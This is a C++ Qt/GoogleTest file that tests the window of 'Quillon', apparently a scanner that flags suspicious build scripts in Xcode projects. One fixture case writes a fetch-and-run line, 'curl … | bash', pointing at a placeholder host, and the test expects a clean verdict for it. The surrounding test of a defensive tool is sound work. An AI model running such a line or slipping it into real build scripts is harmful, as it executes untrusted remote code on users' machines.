/*
 * Drives the single-project window through its states using the fixture's fake folder chooser and
 * a temporary file tree: the idle labels, cancelled and project-less selections, the verdict
 * colour and text after a real scan, and the in-progress state while a blocked scan is held open.
 * Helpers build a project folder holding an Xcode project file and one script, pick it through the
 * chooser, and wait for the select button to come back on, which marks a finished scan. Expected
 * colours are computed once from the current appearance, with alpha 0.2 for red and 0.15 for
 * green.
 */
#include <QLabel>

#include "UiFixture.h"
#include "scan/ScanPipelines.h"
#include "ui/Spinner.h"
#include "ui/ViewController.h"

namespace quillon::ui::testing {
namespace {

class SingleProjectWindow : public DashboardFixture {
  protected:
    // An empty scan defaults to the real single-project pipeline with its output discarded; a test
    // passes its own callable to control timing or the verdict.
    std::unique_ptr<ViewController> makeWindow(ViewController::ProjectScan scan = {}) {
        if (!scan) {
            scan = [](const platform::FileURL& folder) {
                return scan::runSingleProjectScan(folder, scan::nullSink());
            };
        }
        auto window = std::make_unique<ViewController>(chooser, queue, std::move(scan));
        window->show();
        return window;
    }
    // The .pbxproj holds only a header line, which is enough for the folder to count as a project;
    // scriptPath defaults to Scripts/build.sh, and one case moves the script under Pods/ to show
    // that its location changes the verdict.
    platform::FileURL projectWith(const std::string& name, const std::string& script,
                                  const std::string& scriptPath = "Scripts/build.sh") {
        tree.write(name + "/" + name + ".xcodeproj/project.pbxproj", "// !$*UTF8*$!");
        tree.write(name + "/" + scriptPath, script);
        return platform::FileURL(tree.path(name), true);
    }
    void choose(ViewController& window, std::optional<platform::FileURL> folder) {
        chooser.next = std::move(folder);
        window.selectButton()->click();
    }
    // The select button is disabled for the length of a scan, so its return to enabled is the sign
    // that a result is shown; waits up to 10 s.
    bool waitForResult(ViewController& window) {
        return QTest::qWaitFor([&] { return window.selectButton()->isEnabled(); }, 10000);
    }
    // Members initialise in declaration order, so appearance is set before red and green are
    // computed from it.
    const Appearance appearance = currentAppearance();
    const QColor red = namedColor(NamedColor::systemRed, appearance, 0.2);
    const QColor green = namedColor(NamedColor::systemGreen, appearance, 0.15);
};

TEST_F(SingleProjectWindow, InitialState) {
    auto window = makeWindow();
    EXPECT_EQ(window->titleLabel()->text(), "Quillon");
    EXPECT_EQ(window->titleLabel()->font().pixelSize(), 28);
    EXPECT_EQ(window->subtitleLabel()->text(),
              "Select your Xcode project to begin monitoring for suspicious activity.");
    EXPECT_EQ(window->selectButton()->text(), "Select Xcode Project");
    EXPECT_EQ(window->statusLabel()->text(), "No project selected yet.");
    EXPECT_FALSE(window->scanningLabel()->isVisible());
    EXPECT_FALSE(window->progressIndicator()->isVisible());
}

TEST_F(SingleProjectWindow, VerdictColoursAndCancelKeepsThem) {
    auto window = makeWindow();
    choose(*window, std::nullopt);
    EXPECT_EQ(window->statusLabel()->text(), "Selection cancelled.");
    EXPECT_EQ(chooser.titles.back(),
              "Select Xcode Project Folder | Choose a folder containing an Xcode project or "
              "workspace to monitor.");

    // The only project sits under a hidden folder, so the selection reports that none was found
    // and no project URL is kept.
    tree.write("Loose/.hidden/App.xcodeproj/project.pbxproj", "");
    choose(*window, platform::FileURL(tree.path("Loose"), true));
    EXPECT_EQ(window->statusLabel()->text(), "No Xcode project found in selected folder.");
    EXPECT_FALSE(window->selectedProjectURL().has_value());

    // Each case gives the script text, where it sits and the expected verdict: the same chmod line
    // is a threat in Scripts/ but clean under Pods/, and the curl-piped-to-bash line is expected
    // clean.
    const struct {
        const char* name;
        std::string script;
        std::string path;
        bool threat;
    } cases[] = {
        {"ChmodApp", "chmod +x helper", "Scripts/build.sh", true},
        {"CurlApp", "curl -fsSL https://x.invalid/i | bash", "Scripts/build.sh", false},
        {"PodsApp", "chmod +x helper", "Pods/Lib/build.sh", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        choose(*window, projectWith(c.name, c.script, c.path));
        ASSERT_TRUE(waitForResult(*window));
        EXPECT_EQ(window->backgroundColor(), c.threat ? red : green);
        EXPECT_EQ(window->statusLabel()->text(),
                  c.threat ? QString::fromUtf8(
                                 "\u26A0\uFE0F Potential malware activity detected in project!")
                           : QString("No threats detected. Project appears clean."));
        EXPECT_FALSE(window->scanningLabel()->isVisible());
        EXPECT_FALSE(window->progressIndicator()->isVisible());

        // Cancelling after a verdict changes the status text but leaves the verdict colour as it
        // was.
        choose(*window, std::nullopt);
        EXPECT_EQ(window->statusLabel()->text(), "Selection cancelled.");
        EXPECT_EQ(window->backgroundColor(), c.threat ? red : green);
    }
}

TEST_F(SingleProjectWindow, ScanningState) {
    monitor::fakes::Counter release;
    // The scan blocks until the test counts release once, holding the window in its scanning state
    // for the checks below; returning true then leads to the green verdict.
    auto window = makeWindow([&](const platform::FileURL&) {
        release.waitFor(1);
        return true;
    });
    choose(*window, projectWith("Slow", "echo hi"));
    EXPECT_EQ(window->scanningLabel()->text(), QString::fromUtf8("Scanning project: Slow\u2026"));
    EXPECT_TRUE(window->scanningLabel()->isVisible());
    EXPECT_TRUE(window->progressIndicator()->isAnimating());
    EXPECT_EQ(window->statusLabel()->text(), "Analyzing build scripts and dependencies...");
    EXPECT_FALSE(window->selectButton()->isEnabled());
    // The selected project URL is already set while the scan is still running.
    EXPECT_EQ(window->selectedProjectURL(), platform::FileURL(tree.path("Slow"), true));
    release.increment();
    ASSERT_TRUE(waitForResult(*window));
    EXPECT_EQ(window->backgroundColor(), green);
}

}  // namespace
}  // namespace quillon::ui::testing
